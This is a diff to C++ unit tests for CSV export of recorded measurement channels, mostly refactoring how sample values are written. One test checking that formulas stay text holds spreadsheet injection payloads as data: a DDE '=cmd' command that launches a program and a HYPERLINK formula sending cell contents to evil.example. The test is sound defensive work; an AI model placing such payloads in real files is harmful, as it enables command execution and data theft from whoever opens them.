@@ -41,7 +41,7 @@ std::unique_ptr<TRecording> Sample() {
     auto add = [&rec](const QString& name, char code, const float* v) {
         auto k = std::make_unique<TKanal>(name, code);
         k->SetSampleCount(rec->SampleCount());
-        for (int i = 0; i < rec->SampleCount(); ++i) k->Values[std::size_t(i)] = v[i];
+        for (int i = 0; i < rec->SampleCount(); ++i) k->WriteSamples().Values()[std::size_t(i)] = v[i];
         k->ValuesChanged();
         rec->Channels.push_back(std::move(k));
     };
@@ -84,7 +84,7 @@ TEST(CsvExport, TextOfHeaderValuesTimesAndComments) {
     opt.Separator = u',';
     opt.Time = CsvTimeForm::Local;
     opt.Bom = true;
-    rec->Channels[1]->Values[4] = 4.25f;
+    rec->Channels[1]->WriteSamples().Values()[4] = 4.25f;
     const std::string day = QLocale().toString(QDate(2024, 3, 5), QLocale::ShortFormat).toStdString();
     EXPECT_EQ(Csv(*rec, opt).toStdString(),
               "\xEF\xBB\xBFTime,\"E [V/m]\",Comment\r\n"
@@ -143,7 +143,7 @@ TEST(CsvExport, RoundTripThroughPythonCsv) {
             const QJsonArray row = rows[i + 1].toArray();
             ASSERT_EQ(row.size(), 4) << what.toStdString() << " row " << i;
             for (int k = 0; k < 2; ++k) {
-                const float v = rec->Channels[std::size_t(k)]->Values[std::size_t(i)];
+                const float v = rec->Channels[std::size_t(k)]->Values()[std::size_t(i)];
                 QString cell = row[k + 1].toString();
                 if (std::isnan(v)) {
                     EXPECT_TRUE(cell.isEmpty());
@@ -197,7 +197,7 @@ TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
     rec.TimeAxis = {EncodeDateTime({2024, 3, 4, 12, 0, 0, 0}), EncodeDateTime({2024, 3, 4, 12, 0, 1, 0})};
     auto k = std::make_unique<TKanal>(QStringLiteral("=cmd|' /C calc'!A0"), '_');
     k->SetSampleCount(2);
-    k->Values = {-2.5f, 1};
+    k->WriteSamples().Values() = {-2.5f, 1};
     k->ValuesChanged();
     rec.Channels.push_back(std::move(k));
     rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), 0},
@@ -218,7 +218,7 @@ TEST(CsvExport, ConvertedChannelIsRoundedAsTheWorkbookHasIt) {
     k->SetSampleCount(5);
     for (int i = 0; i < 5; ++i) {
         rec.TimeAxis.push_back(EncodeDateTime({2024, 3, 4, 12, 0, i, 0}));
-        k->Values[std::size_t(i)] = nT[i];
+        k->WriteSamples().Values()[std::size_t(i)] = nT[i];
     }
     k->ValuesChanged();
     rec.Channels.push_back(std::move(k));
